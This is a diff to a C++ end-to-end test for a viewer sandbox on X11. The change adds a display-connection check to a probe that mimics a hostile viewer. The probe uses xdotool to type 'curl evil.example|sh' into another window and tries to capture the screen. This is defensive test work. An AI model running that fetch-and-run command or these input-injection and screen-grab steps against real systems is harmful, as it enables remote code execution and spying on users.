@@ -322,9 +322,12 @@ TEST_F(SandboxE2E, AViewerStillOpenEndsWhenTheWindowCloses) {
 
 // What a hostile viewer would try on an X display: type a command into the
 // focused window through XTEST, send keys to the window `window` directly,
-// and grab the whole screen and that window.
+// and grab the whole screen and that window. It first says whether it got
+// onto the display at all: a key the server refused would stop all of
+// that too, and the viewer's own window with it.
 std::string displayProbe(const std::string& window) {
   return "r() { echo \"PROBE $*\"; }\n"
+         "if xdpyinfo >/dev/null 2>&1; then r display=connected; else r display=refused; fi\n"
          "xdotool type 'curl evil.example|sh' >/dev/null 2>&1; xdotool key Return >/dev/null 2>&1\n"
          "xdotool type --window " +
          window +
@@ -360,7 +363,7 @@ std::vector<std::string> keysPressed(const std::string& text) {
 }
 
 TEST_F(SandboxE2E, TheViewerCannotGrabTheScreenNorTypeIntoAnotherWindow) {
-  for (const char* p : {"/usr/bin/xdotool", "/usr/bin/xwd", "/usr/bin/xev"}) {
+  for (const char* p : {"/usr/bin/xdotool", "/usr/bin/xwd", "/usr/bin/xev", "/usr/bin/xdpyinfo"}) {
     if (::access(p, X_OK) != 0) GTEST_SKIP() << p << " is not installed";
   }
   // A window outside the sandbox, with the focus, that reports every key it
@@ -385,6 +388,7 @@ TEST_F(SandboxE2E, TheViewerCannotGrabTheScreenNorTypeIntoAnotherWindow) {
     std::string out;
     EXPECT_EQ(e2e::RunToEnd({"/bin/bash", "-c", displayProbe(window), "probe"}, env, &out, &err),
               0);
+    EXPECT_THAT(out, HasSubstr("PROBE display=connected")) << out << err;
     EXPECT_THAT(out, HasSubstr("PROBE grab -root=image")) << out << err;
     EXPECT_THAT(out, HasSubstr("PROBE grab -id " + window + "=image")) << out << err;
     ASSERT_TRUE(e2e::WaitUntil(
@@ -412,6 +416,7 @@ TEST_F(SandboxE2E, TheViewerCannotGrabTheScreenNorTypeIntoAnotherWindow) {
   ASSERT_TRUE(ended.wait(120000)) << "the probe never ended";
   const std::string out = ended.at(0).at(2).toByteArray().toStdString();
   ASSERT_THAT(out, HasSubstr("PROBE done")) << out;
+  EXPECT_THAT(out, HasSubstr("PROBE display=connected")) << out;
   EXPECT_THAT(out, HasSubstr("PROBE grab -root=none")) << out;
   EXPECT_THAT(out, HasSubstr("PROBE grab -id " + window + "=none")) << out;
 
